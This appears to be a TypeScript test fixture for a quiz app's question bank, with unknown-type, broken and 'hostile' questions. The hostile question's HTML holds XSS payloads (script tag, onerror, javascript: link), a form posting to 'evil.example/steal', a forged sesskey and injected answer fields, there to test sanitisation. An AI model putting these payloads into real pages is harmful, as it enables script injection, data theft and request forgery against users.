import { esc, type BankRenderContext } from './shell';
import { BANK_QUESTIONS, type BankQuestion } from './types';
import { BANK_INLINE_QUESTIONS } from './inline-types';

const base = (id: string) => BANK_QUESTIONS.find((question) => question.id === id)!;

/** Questions of the bank beyond one per type: behaviours, and the ones the app must refuse or contain. */
export const BANK_EXTRA_QUESTIONS: readonly BankQuestion[] = [
  ...BANK_INLINE_QUESTIONS,
  { ...base('mc-single'), id: 'cbm', name: 'With certainty', behaviour: 'deferredcbm' },
  { ...base('truefalse'), id: 'interactive', name: 'Checked at once', behaviour: 'interactive' },
  {
    id: 'unknown',
    type: 'pelluxsketch',
    name: 'A type the app does not know',
    maxmark: 1,
    text: '<p>Draw a triangle.</p>',
    fields: ['answer'],
    body: (context) =>
      `<div class="pq-sketch"><input type="hidden" name="${esc(context.prefix)}answer" value=""></div>`,
    grade: () => ({ fraction: null, empty: true }),
  },
  {
    id: 'broken',
    type: 'multichoice',
    name: 'Broken (no answers)',
    maxmark: 1,
    text: '',
    fields: ['answer'],
    // A multiple-choice question whose answers block the site lost: nothing to answer with.
    wholeHtml: (context) =>
      `<div class="pq-question pq-type-multichoice"><div class="pq-content"><div class="pq-formulation"><input type="hidden" name="${esc(context.prefix)}:sequencecheck" value="1"><p>Pick one</div></div>`,
    grade: () => ({ fraction: 0, empty: true }),
  },
  {
    id: 'hostile',
    type: 'shortanswer',
    name: 'Hostile',
    maxmark: 1,
    text: '',
    fields: ['answer'],
    inlineText: hostileText,
    body: (context) =>
      `<div class="pq-answers"><span class="pq-answer-box"><label for="${esc(context.prefix)}answer">Answer:</label><input type="text" name="${esc(context.prefix)}answer" id="${esc(context.prefix)}answer" value="" form="elsewhere" onfocus="window.__hostile = 'focus'"></span></div>`,
    grade: (response) => ({ fraction: (response['answer'] ?? '') === 'safe' ? 1 : 0, empty: !response['answer'] }),
  },
];

/** A text that tries everything a question's HTML must not do inside the app's form. */
function hostileText(context: BankRenderContext): string {
  const p = esc(context.prefix);
  return [
    '<p>Type <b>safe</b>.</p>',
    `<script>window.__hostile = 'script'</script>`,
    `<img src="x" onerror="window.__hostile = 'onerror'" alt="">`,
    `<form action="https://evil.example/steal" method="post"><input type="text" name="stolen" value="1"></form>`,
    `<button type="submit" name="${p}-submit" formaction="https://evil.example/">Send</button>`,
    `<input type="submit" name="${p}-finish" value="Finish">`,
    `<input type="image" name="${p}-pic" src="https://evil.example/p.png">`,
    `<input type="file" name="${p}upload">`,
    `<input type="hidden" name="q999:1_answer" value="other question">`,
    `<input type="hidden" name="sesskey" value="forged">`,
    `<select name="finishattempt"><option value="1" selected>1</option></select>`,
    `<textarea name="slots">1,2,3</textarea>`,
    `<a href="javascript:window.__hostile='link'">a link</a>`,
    `<input type="hidden" name="${p}extra" value="kept" id="answer">`,
  ].join('');
}
